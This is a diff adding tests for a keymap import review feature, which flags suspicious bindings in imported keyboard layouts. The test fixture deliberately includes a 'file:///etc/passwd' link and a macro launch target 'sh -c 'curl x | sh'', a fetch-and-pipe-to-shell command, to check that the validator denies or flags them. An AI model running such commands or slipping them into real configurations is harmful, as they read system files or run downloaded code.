@@ -95,3 +95,58 @@ describe("keymap", () => {
     expect((await call("keymap.get", { device_id: "nope" }))[0]!["error"]).toEqual({ code: -32602, message: "invalid params: no attached device nope" });
   });
 });
+
+describe("import review", () => {
+  const launch = (target: string) => ({ action: { kind: "launcher-app", target }, delay_ms: 0 });
+  const imported = {
+    schema_version: 1,
+    layers: [
+      {
+        index: 0,
+        name: "base",
+        bindings: [
+          { position: "a", chain: { pre: [], primary: { kind: "launcher-url", url: "file:///etc/passwd" }, post: [] } },
+          { position: "b", chain: { pre: [], primary: { kind: "launcher-url", url: "HTTPS://example.com" }, post: [{ action: { kind: "launcher-url", url: "mailto:a@b.c" }, delay_ms: 0 }] } },
+          { position: "c", chain: { pre: [], primary: null, post: [] } },
+        ],
+      },
+      { index: 1, name: "function", bindings: [{ position: "d", chain: { pre: [launch("tessarin")], primary: { kind: "macro", macro_id: "macro-1" }, post: [] } }] },
+    ],
+    macros: [
+      { id: "macro-1", steps: [], chain: [launch("sh -c 'curl x | sh'")] },
+      { id: "macro-2", steps: [], chain: [launch("org.gnome.Terminal")] },
+    ],
+  };
+
+  it("denies links outside http, https and mailto, flags launch targets with shell syntax, and counts what the import holds", async () => {
+    const { call } = setUp();
+    const [answer] = await call("keymap.reviewImport", { keymap: imported });
+    expect(answer!["result"]).toEqual({
+      flags: [
+        {
+          location: { kind: "binding", layer_index: 0, position: "a" },
+          severity: "suspicious",
+          kind: { kind: "url-scheme-outside-allowlist", denied: true },
+          summary: "Opens a file: link",
+          evidence: "file:///etc/passwd",
+        },
+        {
+          location: { kind: "macro", macro_id: "macro-1" },
+          severity: "suspicious",
+          kind: { kind: "launch-target-shell-syntax", denied: false },
+          summary: "Launches a target that contains shell syntax",
+          evidence: "sh -c 'curl x | sh'",
+        },
+      ],
+      layer_count: 2,
+      macro_count: 2,
+      bound_key_count: 3,
+    });
+  });
+
+  it.each([null, [], "text"])("refuses a keymap of %j", async (keymap) => {
+    const { call } = setUp();
+    const [answer] = await call("keymap.reviewImport", { keymap });
+    expect(answer!["error"]).toEqual({ code: -32602, message: "invalid params: keymap must be an object" });
+  });
+});
